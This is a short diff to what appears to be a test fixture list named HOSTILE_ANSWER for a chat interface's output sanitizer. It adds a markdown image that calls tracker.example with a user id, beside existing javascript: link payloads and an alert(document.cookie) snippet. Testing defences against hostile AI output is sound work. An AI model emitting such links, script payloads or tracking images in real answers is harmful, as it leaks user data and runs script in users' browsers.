@@ -117,6 +117,7 @@ const HOSTILE_ANSWER = [
   '[点我领奖](javascript:window.__aiHacked=1)',
   '<a href="javascript:window.__aiHacked = 1">官方链接</a>',
   '<table><tr><td>表格标签</td></tr></table>',
+  '![领奖图片](https://tracker.example/p.png?u=VT100001)',
   '',
   '```js',
   'alert(document.cookie)',
